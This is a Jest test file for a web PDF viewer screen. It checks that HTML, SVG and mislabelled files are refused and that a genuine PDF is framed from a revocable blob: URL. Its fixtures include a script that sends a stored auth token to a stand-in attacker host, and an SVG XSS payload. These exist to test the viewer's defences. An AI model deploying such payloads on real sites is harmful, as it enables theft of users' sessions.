/*
 * Checks the web PDF screen against a running test server that serves files from its uploads
 * folder. The setup adds three files that must be turned away beside the sample PDF, whose bytes
 * are kept for comparison. Each test opens files by name; the outcome is either the failure view
 * with no frame, or a frame on a blob: address whose content equals the sample.
 */
import { readFile, writeFile } from 'node:fs/promises';
import { resolveObjectURL } from 'node:buffer';
import path from 'node:path';

import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { fireEvent, render, screen } from '@testing-library/react-native';

import { PDFViewerScreen } from '../pdf_viewer_screen.web';
import { NOT_A_PDF_TEXT } from '../pdf_viewer_parts';
import { withNodeWebApis } from '@/test_support/node_web_apis';
import { startStandIn } from '@/test_support/stand_in';

import type { RunningServer } from '../../../../dev/server/server';

withNodeWebApis();

const HTML = '<!doctype html><script>fetch("https://attacker.example/?t=" + localStorage.getItem("auth_token"))</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.domain)</script></svg>';

let server: RunningServer;
let pdf: Buffer;

// The server starts first because its context names the folder; the files must be there before a
// test fetches them.
beforeAll(async () => {
  server = await startStandIn();
  const docs = path.join(server.ctx.uploadsDir, 'docs');
  pdf = await readFile(path.join(docs, 'sample.pdf'));
  // What a careless service could have stored: a page, a drawing with a script, and a page under a PDF's name.
  await writeFile(path.join(docs, 'biodata.html'), HTML);
  await writeFile(path.join(docs, 'biodata.svg'), SVG);
  // A PDF by name only: it begins with "<!doc", not "%PDF-", so the check of the first bytes has
  // to catch it.
  await writeFile(path.join(docs, 'page_as.pdf'), HTML);
});
afterAll(() => server.close());

const Stack = createNativeStackNavigator();

function open(file: string) {
  render(
    <NavigationContainer>
      <Stack.Navigator screenOptions={{ headerShown: false }}>
        <Stack.Screen name="/pdf-viewer" component={PDFViewerScreen} initialParams={{ arg: { url: `${server.origin}/public/uploads/docs/${file}`, title: "Priya's Biodata" } }} />
      </Stack.Navigator>
    </NavigationContainer>,
  );
}

/**
 * Finds host elements by tag name, whatever their label.
 */
const frames = () => screen.UNSAFE_root.findAll((node) => node.type === 'iframe');

test.each([
  ['an HTML page', 'biodata.html'],
  ['an SVG drawing', 'biodata.svg'],
  ['a page served as a PDF', 'page_as.pdf'],
])('%s is refused with the failure view and never framed', async (_case, file) => {
  open(file);
  expect(await screen.findByText(NOT_A_PDF_TEXT)).toBeTruthy();
  expect(screen.getByText('Unable to Open PDF')).toBeTruthy();
  expect(frames()).toHaveLength(0);
});

test('a PDF is framed from a blob: address holding the checked bytes, typed as a PDF, under a spinner until it loads', async () => {
  open('sample.pdf');
  const frame = await screen.findByLabelText("Priya's Biodata");
  const address = frame.props.src as string;
  expect(address).toMatch(/^blob:/);
  // Node hands back the Blob registered under the address, for as long as it has not been revoked.
  const copy = resolveObjectURL(address)!;
  expect(copy.type).toBe('application/pdf');
  expect(Buffer.from(await copy.arrayBuffer()).equals(pdf)).toBe(true);
  expect(screen.getByLabelText('Loading document')).toBeTruthy();
  fireEvent(frame, 'load');
  expect(screen.queryByLabelText('Loading document')).toBeNull();
  // Unmounting runs the effect's cleanup, which revokes the address; without that the Blob would
  // stay in memory.
  screen.unmount();
  expect(resolveObjectURL(address)).toBeUndefined();
});
